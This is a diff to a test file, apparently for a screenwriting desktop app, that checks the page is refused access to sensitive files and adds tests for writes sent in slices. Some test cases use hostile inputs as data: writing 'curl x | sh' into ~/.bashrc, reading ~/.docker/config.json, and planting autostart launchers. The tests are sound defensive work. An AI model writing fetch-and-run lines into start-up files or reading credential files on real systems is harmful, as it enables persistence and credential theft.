@@ -56,6 +56,8 @@ describe('the files a page may reach', () => {
     ['a JSON file that is not a theme', 'fs-read-text', () => [nodePath.join(home, '.docker', 'config.json')], () => undefined],
     ['a write over a shell\'s start-up file', 'fs-write-safely', () => [nodePath.join(home, '.bashrc'), 'curl x | sh\n'],
       () => expect(readFileSync(nodePath.join(home, '.bashrc'), 'utf8')).toBe('# mine\n')],
+    ['a write in slices begun over a shell\'s start-up file', 'fs-write-begin', () => [nodePath.join(home, '.bashrc')],
+      () => expect(readFileSync(nodePath.join(home, '.bashrc'), 'utf8')).toBe('# mine\n')],
     ['a launcher written into the autostart folder', 'fs-write-safely', () => [nodePath.join(home, '.config', 'autostart', 'x.desktop'), LAUNCHER],
       () => expect(existsSync(nodePath.join(home, '.config', 'autostart', 'x.desktop'))).toBe(false)],
     ['a launcher named like a document', 'fs-write-safely', () => [nodePath.join(home, '.config', 'autostart', 'x.fountain.desktop'), LAUNCHER],
@@ -82,6 +84,31 @@ describe('the files a page may reach', () => {
     await waitFor(() => refusedLines(app, channel).length > before, 5000, 'the log line');
     const line = refusedLines(app, channel).at(-1) ?? '';
     expect(args().some((arg) => line.includes(`refused: ${String(arg)} is`))).toBe(true);
+  });
+
+  it('writes a text sent in slices only when it is committed, whole, and refuses a slice of no begun write', async () => {
+    prepare();
+    const file = nodePath.join(docs, 'Sliced.fountain');
+    const begun = await app.invoke(win, 'fs-write-begin', file);
+    if (!begun.ok) throw new Error(`not begun: ${JSON.stringify(begun.error)}`);
+    const token = begun.value as number;
+    for (const slice of ['INT. HOUSE - DAY\n\n', 'She waits. \u{1F30A}', '\n']) expect(await app.invoke(win, 'fs-write-append', token, slice)).toMatchObject({ ok: true });
+    expect(existsSync(file)).toBe(false);
+    expect(await app.invoke(win, 'fs-write-commit', token)).toMatchObject({ ok: true });
+    expect(readFileSync(file, 'utf8')).toBe('INT. HOUSE - DAY\n\nShe waits. \u{1F30A}\n');
+    expect(await app.invoke(win, 'fs-write-append', token, 'x')).toMatchObject({ ok: false, error: { code: 'EINVAL' } });
+    expect(await app.invoke(win, 'fs-write-commit', token)).toMatchObject({ ok: false, error: { code: 'EINVAL' } });
+    expect(readFileSync(file, 'utf8')).toBe('INT. HOUSE - DAY\n\nShe waits. \u{1F30A}\n');
+
+    // The page's own writer sends a long text in slices; here the first ends inside a character.
+    const page = await app.page(win);
+    const long = nodePath.join(docs, 'Long.fountain');
+    const text = await inWindow<string>(page, `
+      const text = ('A wave \\u{1F30A} breaks again.\\n').repeat(30000);
+      await state.__platform.fs.writeTextInSlices(arg, text);
+      return text;`, long);
+    expect(text.length).toBeGreaterThan(3 * 128 * 1024);
+    expect(readFileSync(long, 'utf8')).toBe(text);
   });
 
   it('lists any folder by its names, and tells of a file that is not the program\'s only that it is there', async () => {
